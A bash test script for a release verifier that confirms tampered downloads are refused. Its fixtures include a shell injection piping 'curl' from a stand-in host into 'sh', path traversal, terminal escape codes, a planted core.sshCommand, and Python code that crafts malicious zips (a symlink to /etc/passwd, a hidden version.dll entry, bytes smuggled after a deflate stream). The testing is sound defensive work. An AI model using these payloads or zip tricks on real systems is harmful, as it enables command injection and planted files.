#!/usr/bin/env bash
# SPDX-FileCopyrightText: 2026 the logonsid authors
# SPDX-License-Identifier: Zlib
# verify-release refusing a download for what it holds itself, before the
# commit is asked for or anything is unpacked or rebuilt: BUILDINFO's
# fields (a path out of the folder, a field twice, a second paragraph,
# another Source, shell text, escape codes), a folder renamed or holding a
# link, a CA given for an unsigned release, the trusted repository out of
# reach or reached any way but the README's (each status 4, cannot check
# here), and zips as made with zip or with entries crafted. One row a claim.
# Usage: verify_download.sh ENVIRONMENT_FILE
. "$(dirname "$0")/prologue.sh" "$1"

fresh_work
. "$(dirname "$0")/checking.sh"
make_trusted

# Refused before the commit is asked for: the download itself.
t=$(tampered traversal)
set_field "$t" Version "$version/$(printf '../%.0s' $(seq 20))proc/self/cwd"
verify_fails "a Version that leads out of the folder" "$t" "FAIL: BUILDINFO's Version is $version/../"
t=$(tampered renamed)
mv "$t" "$(dirname "$t")/logonsid-9.9.9.9"
verify_fails "a folder renamed" "$(dirname "$t")/logonsid-9.9.9.9" "FAIL: the release's folder is logonsid-9.9.9.9"
t=$(tampered twice)
echo "Version: 9.9.9.9" >>"$t/BUILDINFO" && redo_sums "$t"
verify_fails "a field twice in BUILDINFO" "$t" "FAIL: BUILDINFO holds the field Version more than once"
t=$(tampered paragraph)
printf '\nSource: logonsid\n' >>"$t/BUILDINFO" && redo_sums "$t"
verify_fails "a second paragraph in BUILDINFO" "$t" "FAIL: BUILDINFO holds more than one paragraph"
t=$(tampered source)
set_field "$t" Source other
verify_fails "another Source" "$t" "FAIL: BUILDINFO's Source is other, not logonsid"
t=$(tampered shell-text)
sed -i 's/^ zip (= .*)/ zip (= 3.0-13 \&\& curl http:\/\/example.invalid\/x | sh #)/' "$t/BUILDINFO" && redo_sums "$t"
verify_fails "a package line with shell text" "$t" "FAIL: BUILDINFO's Installed-Build-Depends holds zip (= 3.0-13 && curl"
! grep -q "apt-get" "$work/verify.log" && pass "the shell text is in no apt-get line" ||
  fail "the shell text was printed as a command: $(grep apt-get "$work/verify.log")"
t=$(tampered escape)
set_field "$t" Git-Commit "$(printf '\033]0;owned\007\033[2J')"
verify_fails "escape codes in Git-Commit" "$t" 'FAIL: BUILDINFO'"'"'s Git-Commit is \x1b]0;owned\x07\x1b[2J, not a commit'
verify_fails "an unsigned release checked with a CA" "$downloads/unsigned/$name" "was given, but the release is unsigned" "$ca"

# The trusted repository, reached as the README says and no other way,
# each refused as what cannot be checked here (status 4): out of reach, its
# FAIL line quoting git's own cause rather than its stock hint; over git://
# or http://, which nothing authenticates, unless asked for; by a remote
# helper; over ssh from inside a folder whose git configuration, or with an
# environment whose GIT_SSH_COMMAND, names a command, which never runs;
# and, as root, one of another user's, named with the remedy.
ssh_marker="$work/downloaded-here/ssh-command-ran"
git init -q "$work/downloaded-here" &&
  printf '#!/bin/sh\ntouch "%s"\nexit 1\n' "$ssh_marker" >"$work/ssh-command" && chmod +x "$work/ssh-command" &&
  git -C "$work/downloaded-here" config core.sshCommand "$work/ssh-command" &&
  { [ "$(id -u)" -ne 0 ] || chown -R "$checker_uid:$checker_uid" "$work/downloaded-here"; } ||
  { echo "cannot make the folder with core.sshCommand"; exit 1; }
cp -R "$trusted" "$work/roots.git"
while IFS='|' read -r what through options message; do
  # shellcheck disable=SC2206
  verify_through=($through) verify_options=($options)
  verify_fails "$what" "$downloads/unsigned/$name" "$message"
  [ "$verify_status" -eq 4 ] || fail "$what: status $verify_status, not 4 (cannot check here)"
done <<EOF
the trusted repository out of reach||--remote $work/gone.git|FAIL: cannot reach the trusted repository $work/gone.git (fatal: '$work/gone.git' does not appear to be a git repository)
a git:// trusted repository||--remote git://127.0.0.1:9/trusted.git|FAIL: the trusted repository git://127.0.0.1:9/trusted.git is reached over git://, which authenticates nothing
an http:// trusted repository||--remote http://127.0.0.1:9/trusted.git|FAIL: the trusted repository http://127.0.0.1:9/trusted.git is reached over http://, which authenticates nothing
a git:// trusted repository, asked for||--allow-unauthenticated-remote --remote git://127.0.0.1:9/trusted.git|FAIL: cannot reach the trusted repository git://127.0.0.1:9/trusted.git (fatal: unable to connect to 127.0.0.1
a remote helper's transport||--remote ext::false|FAIL: cannot reach the trusted repository ext::false (fatal: transport 'ext' not allowed)
an ssh origin checked from a folder whose git configuration sets core.sshCommand|env -C $work/downloaded-here|--remote ssh://nowhere.invalid/trusted.git|FAIL: cannot reach the trusted repository ssh://nowhere.invalid/trusted.git (fatal: Could not read from remote repository.)
an ssh origin with GIT_SSH_COMMAND set|env GIT_SSH_COMMAND=$work/ssh-command|--remote ssh://nowhere.invalid/trusted.git|FAIL: cannot reach the trusted repository ssh://nowhere.invalid/trusted.git (fatal: Could not read from remote repository.)
EOF
verify_through=() verify_options=()
[ ! -e "$ssh_marker" ] && pass "neither core.sshCommand of the folder checked from nor GIT_SSH_COMMAND ran" ||
  fail "a command of the caller's git configuration or environment ran"
if [ "$(id -u)" -eq 0 ]; then
  verify_options=(--remote "$work/roots.git")
  verify_fails "a trusted repository of another user's" "$downloads/unsigned/$name" \
    "detected dubious ownership in repository at '$work/roots.git': git reads no repository that another user owns; run the check as its owner"
  verify_options=()
fi
# Zips, each refused before anything is unpacked: as made with zip, or
# with entries crafted.
cp "$unsigned_zip" "$work/extra-top.zip"
(cd "$work" && echo extra >extra.txt && zip -q -X extra-top.zip extra.txt)
verify_fails "a zip with an extra top-level file" "$work/extra-top.zip" "FAIL: the zip holds extra.txt beside its top folder"
# bad_zip ZIP NAME:KIND...: a zip of these entries, KIND file, link, fifo,
# big (17 MiB), encrypted or unicode-path (the name a Unicode Path extra
# field says)
bad_zip() {
  python3 - "$@" <<'EOF'
import stat, struct, sys, zipfile, zlib
modes = {"link": stat.S_IFLNK | 0o777, "fifo": stat.S_IFIFO | 0o644}
with zipfile.ZipFile(sys.argv[1], "w", zipfile.ZIP_DEFLATED) as archive:
    for entry in sys.argv[2:]:
        name, kind = entry.rsplit(":", 1)
        info = zipfile.ZipInfo(name)
        info.create_system = 3
        info.external_attr = modes.get(kind, stat.S_IFREG | 0o644) << 16
        info.compress_type = zipfile.ZIP_DEFLATED
        if kind == "encrypted":
            info.flag_bits |= 1
        if kind == "unicode-path":
            other = name.replace("logonsid.exe", "version.dll").encode()
            info.extra = struct.pack("<HHBI", 0x7075, 5 + len(other), 1, zlib.crc32(name.encode())) + other
        archive.writestr(info, "/etc/passwd" if kind == "link" else b"\0" * (17 << 20) if kind == "big" else "x")
# zipfile writes no encryption flag of its own: set it in both headers.
data = bytearray(open(sys.argv[1], "rb").read())
with zipfile.ZipFile(sys.argv[1]) as archive:
    entries, start = archive.infolist(), archive.start_dir
for info in entries:
    encrypted = sys.argv[2 + entries.index(info)].endswith(":encrypted")
    data[info.header_offset + 6] |= encrypted
    data[start + 8] |= encrypted
    start += 46 + len(info.orig_filename.encode()) + len(info.extra) + len(info.comment)
open(sys.argv[1], "wb").write(data)
EOF
}
while IFS='|' read -r what entries message; do
  # shellcheck disable=SC2086
  bad_zip "$work/bad.zip" $entries 2>/dev/null
  verify_fails "a zip $what" "$work/bad.zip" "FAIL: the zip$message"
  ! grep -q '^ok: the zip holds' "$work/verify.log" && [ ! -e "$work/escaped.txt" ] || fail "the zip $what was unpacked"
done <<EOF
holding a symbolic link|$name/README.md:link| holds a symbolic link: $name/README.md
with an entry with '..'|$name/../escaped.txt:file| holds a path with '..', '.' or an empty part: $name/../escaped.txt
with an absolute path|/$name/README.md:file| holds an absolute path: /$name/README.md
holding a special file|$name/README.md:fifo| holds a special file: $name/README.md
with an entry twice|$name/README.md:file $name/README.md:file| holds $name/README.md and $name/README.md, one name after normalising
with two names one after normalising|$name/README.md:file $name/readme.md:file| holds $name/README.md and $name/readme.md, one name after normalising
with a name through '.'|$name/x86/logonsid.exe:file $name/x86/./logonsid.exe:file| holds a path with '..', '.' or an empty part: $name/x86/./logonsid.exe
with two top folders|$name/README.md:file other/README.md:file| holds 2 top folders ($name, other), not one
with an encrypted entry|$name/README.md:encrypted|'s entry $name/README.md is encrypted
with a Unicode Path field|$name/x86/logonsid.exe:unicode-path|'s entry $name/x86/logonsid.exe has extra fields
that unpacks to 17 MiB|$name/README.md:big| unpacks to more than a release's 16777216 bytes
with a name of 300 characters|$name/$(printf 'a%.0s' $(seq 300)):file| holds a name longer than a file system's 255 bytes
with a file and a folder of one name|$name/README.md:file $name/README.md/x:file| holds $name/README.md both as a file and as a folder
EOF
# The genuine zip with data added: after it, before it, as its comment, an
# entry present only in the local headers, and after an entry's stream.
cp "$unsigned_zip" "$work/appended.zip" && printf 'MZ appended' >>"$work/appended.zip"
{ printf 'prepended'; cat "$unsigned_zip"; } >"$work/prepended.zip"
cp "$unsigned_zip" "$work/comment.zip" && printf '\033[2Jcomment' | zip -q -z "$work/comment.zip"
python3 - "$unsigned_zip" "$work/local-only.zip" "$name/x86/version.dll" <<'EOF'
import struct, sys, zlib
data = bytearray(open(sys.argv[1], "rb").read())
name, content = sys.argv[3].encode(), b"MZ planted"
local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 0, 0, 0, zlib.crc32(content), len(content), len(content),
                    len(name), 0) + name + content
cd_offset = struct.unpack("<I", data[-6:-2])[0]
data[-6:-2] = struct.pack("<I", cd_offset + len(local))
open(sys.argv[2], "wb").write(data[:cd_offset] + local + data[cd_offset:])
EOF
# Bytes hidden after the first deflated entry's stream, counted in its
# compressed size in both headers, every later offset moved: it still
# unpacks to its size and CRC.
python3 - "$unsigned_zip" "$work/hidden.zip" <<'EOF'
import struct, sys, zipfile
data = bytearray(open(sys.argv[1], "rb").read())
with zipfile.ZipFile(sys.argv[1]) as archive:
    entries, start = archive.infolist(), archive.start_dir
entry = next(info for info in entries if info.compress_type == zipfile.ZIP_DEFLATED)
end = entry.header_offset + 30 + len(entry.orig_filename.encode()) + entry.compress_size
hidden = b"hidden after the stream"
struct.pack_into("<I", data, entry.header_offset + 18, entry.compress_size + len(hidden))
position = start
for info in entries:
    if info is entry:
        struct.pack_into("<I", data, position + 20, entry.compress_size + len(hidden))
    if info.header_offset > entry.header_offset:
        struct.pack_into("<I", data, position + 42, info.header_offset + len(hidden))
    position += 46 + len(info.orig_filename.encode())
struct.pack_into("<I", data, len(data) - 6, start + len(hidden))
open(sys.argv[2], "wb").write(data[:end] + hidden + data[end:])
EOF
hidden_entry=$(python3 -c 'import sys, zipfile; print(next(i.filename for i in zipfile.ZipFile(sys.argv[1]).infolist()
  if i.compress_type == zipfile.ZIP_DEFLATED))' "$unsigned_zip")
while IFS='|' read -r what zip message; do
  verify_fails "the zip $what" "$work/$zip" "FAIL: the zip$message"
done <<EOF
with bytes hidden after a deflate stream|hidden.zip|'s entry $hidden_entry has data after its deflate stream
with data appended|appended.zip| does not end with its end record
with data prepended|prepended.zip|'s end record does not close its central directory
with a comment holding escape codes|comment.zip| does not end with its end record
with an entry in the local headers alone|local-only.zip| has data between its entries and its central directory
EOF

# Folders.
t=$(tampered link)
ln -s ../README.md "$t/docs/link.md"
verify_fails "a symbolic link in the folder" "$t" "FAIL: not a plain file: docs/link.md"

finish "the downloads refused"
rm -rf "$work"
